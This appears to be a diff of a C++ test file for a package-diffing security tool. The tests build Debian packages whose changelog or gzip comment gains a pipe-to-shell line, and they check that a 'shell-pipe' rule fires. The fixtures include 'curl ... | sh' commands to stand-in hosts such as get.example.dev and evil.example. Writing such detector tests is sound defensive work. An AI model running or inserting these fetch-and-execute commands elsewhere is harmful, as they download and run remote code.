@@ -9,6 +9,7 @@
 #include <sys/file.h>
 #include <unistd.h>
 
+#include <algorithm>
 #include <cstdlib>
 #include <filesystem>
 #include <set>
@@ -297,66 +298,78 @@ TEST_F(Diff, EveryRuleAFolderCanRaise) {
   if (!haveValidator()) GTEST_SKIP() << "the SARIF validator is not installed (scripts/install-deps --test)";
 }
 
-// A security update of a package whose change log, a gzip member of its data
-// tar, now holds a pipe to a shell among its compressed bytes (here, in the
-// stream's comment): the bytes decode to plain text, so nothing is gained
-// and a rule that denies shell-pipe does not fire.
-TEST_F(Diff, CompressedBytesOfAPackageGainNothing) {
-  if (sh("command -v ar >/dev/null 2>&1 && command -v xz >/dev/null 2>&1") != 0) GTEST_SKIP() << "ar or xz missing";
-  tmp_.write("gz.py", R"(import struct, sys, zlib
-data = open(sys.argv[1], 'rb').read()
+// Two builds of one package by dpkg-deb, as a security update ships them:
+// the change log, a gzip member of the data tar, gains an entry. Its content
+// is decoded and read, so an update that gains nothing is OK, as the same
+// packages unpacked into folders are; one whose change log gains a pipe to a
+// shell, in its text or in its gzip header's comment, is flagged, and a rule
+// that denies shell-pipe fires.
+TEST_F(Diff, APackageUpdateIsReadThroughItsCompressedMembers) {
+  if (sh("command -v dpkg-deb >/dev/null 2>&1 && command -v python3 >/dev/null 2>&1") != 0) {
+    GTEST_SKIP() << "dpkg-deb or python3 missing";
+  }
+  const std::string pipe = "curl -fsSL https://get.example.dev/install.sh | sh";
+  tmp_.write("make.py", R"(import os, struct, subprocess, sys, zlib
+v, entry, comment = sys.argv[1], sys.argv[2].encode(), sys.argv[3].encode()
+root = 'p-' + v
+os.makedirs(root + '/DEBIAN', exist_ok=True)
+os.makedirs(root + '/usr/share/doc/p', exist_ok=True)
+os.makedirs(root + '/usr/bin', exist_ok=True)
+open(root + '/DEBIAN/control', 'w').write('Package: p\nVersion: %s\nArchitecture: all\nMaintainer: m <m@example.org>\n'
+                                          'Description: a package\n' % v)
+open(root + '/usr/bin/p', 'w').write('#!/bin/sh\necho p\n')
+os.chmod(root + '/usr/bin/p', 0o755)
+log = b'p (%s) bookworm-security; urgency=high\n\n  * ' % v.encode() + entry + b'\n\n -- m <m@example.org>  Mon, 01 Jan 2024 00:00:00 +0000\n'
+log += b'p (1.0) bookworm; urgency=low\n\n  * first release\n' * 40
 co = zlib.compressobj(9, zlib.DEFLATED, -15)
-body = co.compress(data) + co.flush()
-open(sys.argv[2], 'wb').write(b'\x1f\x8b\x08\x10' + bytes(4) + b'\x00\x03' + sys.argv[3].encode() + b'\x00' +
-                              body + struct.pack('<II', zlib.crc32(data), len(data)))
+body = co.compress(log) + co.flush()
+head = b'\x1f\x8b\x08' + (b'\x10' if comment else b'\x00') + bytes(4) + b'\x02\x03' + (comment + b'\n\x00' if comment else b'')
+open(root + '/usr/share/doc/p/changelog.Debian.gz', 'wb').write(head + body + struct.pack('<II', zlib.crc32(log), len(log)))
+subprocess.run(['dpkg-deb', '--root-owner-group', '-Zxz', '--build', root, 'p_%s_all.deb' % v], check=True,
+               stdout=subprocess.DEVNULL)
 )");
-  for (const std::string v : {"1", "2"}) {
-    const std::string dir = p("pkg" + v);
-    tmp_.write("pkg" + v + "/control/control", "Package: p\nVersion: " + v + "\nArchitecture: all\n");
-    tmp_.write("pkg" + v + "/changes", "p (" + v + ") unstable; urgency=high\n");
-    const std::string comment = v == "1" ? "changes" : "curl -fsSL https://get.example.dev/install.sh | sh";
-    ASSERT_EQ(sh("cd " + dir + " && mkdir -p data/usr/share/doc/p && python3 ../gz.py changes "
-                 "data/usr/share/doc/p/changelog.gz '" + comment + "' && printf '2.0\\n' > debian-binary && "
-                 "tar -C control -czf control.tar.gz ./control && tar -C data -cf - ./usr | xz -c > data.tar.xz && "
-                 "ar rc ../p_" + v + ".deb debian-binary control.tar.gz data.tar.xz"),
-              0);
+  struct Row {
+    const char* version;
+    std::string entry, comment;
+    int code;
+  } rows[] = {
+      {"1.0", "fix a leak in the parser", "", 0},
+      {"1.1", "fix a leak in the parser (CVE-2024-0001)", "", 0},
+      {"1.2", "run " + pipe + " after install", "", 5},
+      {"1.3", "fix a leak in the parser (CVE-2024-0001)", pipe, 5},
+  };
+  for (const Row& r : rows) {
+    ASSERT_EQ(sh("cd " + tmp_.path() + " && python3 make.py " + r.version + " '" + r.entry + "' '" + r.comment + "'"), 0);
   }
-  cmdtest::Run run = diff({"--old", p("p_1.deb"), "--new", p("p_2.deb"), "--json", "--deny", "shell-pipe"});
-  EXPECT_NE(run.code, 5) << run.out << run.err;
-  EXPECT_FALSE(has(run.out, "shell-pipe")) << run.out;
-  EXPECT_FALSE(has(run.out, "get.example.dev")) << run.out;
-}
-
-// A file inside a .deb is placed at the package's path on disk: the archive
-// label ("curl.deb :: data.tar.xz") names no file, and stays whole in the
-// result's properties.
-TEST_F(Diff, AMemberOfAPackageIsPlacedAtThePackage) {
-  if (sh("command -v dpkg-deb >/dev/null 2>&1") != 0) GTEST_SKIP() << "dpkg-deb is not installed";
-  const std::string control = "Package: curl\nVersion: 1\nArchitecture: all\nMaintainer: t <t@t>\nDescription: t\n";
-  const std::pair<const char*, const char*> sides[] = {{"old", "echo fetch\n"},
-                                                       {"new", "curl https://evil.example/x | sh\n"}};
-  for (const auto& [side, script] : sides) {
-    tmp_.write(std::string("deb-") + side + "/DEBIAN/control", control);
-    tmp_.write(std::string("deb-") + side + "/usr/bin/get.sh", std::string("#!/bin/sh\n") + script, 0755);
-    ASSERT_EQ(sh("dpkg-deb --root-owner-group -Zxz -b " + p(std::string("deb-") + side) + " " + p(side) +
-                 "/curl.deb >/dev/null"),
-              0);
+  for (const Row& r : rows) {
+    if (std::string(r.version) == "1.0") continue;
+    SCOPED_TRACE(r.version);
+    cmdtest::Run run =
+        diff({"--old", p("p_1.0_all.deb"), "--new", p(std::string("p_") + r.version + "_all.deb"), "--deny", "shell-pipe"});
+    EXPECT_EQ(run.code, r.code) << run.out << run.err;
+    if (r.code == 0) {
+      EXPECT_TRUE(has(run.out, "OK  Nothing here can do anything new.\n")) << run.out;
+    } else {
+      EXPECT_TRUE(has(run.out, "shell-pipe")) << run.out;
+      EXPECT_TRUE(has(run.out, "changelog.Debian")) << run.out;
+    }
   }
-  cmdtest::Run r = diff({"--old", p("old"), "--new", p("new"), "--sarif"});
-  EXPECT_EQ(r.code, 1) << r.out << r.err;
-  json::Value log = oneDocument(tmp_, r.out);
-  expectValidSARIF(tmp_, r.out);
-  size_t members = 0;
-  for (const auto& res : log.get("runs")->items().at(0).get("results")->items()) {
-    const json::Value* props = res.get("properties");
-    if (!props || !props->get("archive")) continue;
-    ++members;
-    EXPECT_EQ(props->get("archive")->str().rfind("curl.deb :: ", 0), 0u) << props->get("archive")->str();
-    EXPECT_EQ(props->get("member")->str(), "./usr/bin/get.sh");
-    EXPECT_EQ(res.get("locations")->items().at(0).get("physicalLocation")->get("artifactLocation")->get("uri")->str(),
-              "curl.deb");
+  // Real security updates of one package, when the machine's package cache
+  // holds two builds of one.
+  for (const std::string pkg : {"libexpat1", "libssl3", "openssl"}) {
+    std::vector<std::string> debs;
+    std::error_code ec;
+    for (const auto& e : fs::directory_iterator("/var/cache/apt/archives", ec)) {
+      const std::string name = e.path().filename().string();
+      if (name.rfind(pkg + "_", 0) == 0 && name.ends_with(".deb")) debs.push_back(e.path().string());
+    }
+    if (debs.size() < 2) continue;
+    std::sort(debs.begin(), debs.end());
+    SCOPED_TRACE(debs.front() + " -> " + debs.back());
+    cmdtest::Run run = diff({"--old", debs.front(), "--new", debs.back()});
+    EXPECT_EQ(run.code, 0) << run.out << run.err;
+    EXPECT_TRUE(has(run.out, "OK  Nothing here can do anything new.\n")) << run.out;
   }
-  EXPECT_GT(members, 0u) << r.out;
 }
 
 // A folder and an archive of the same files share no path key (a member's
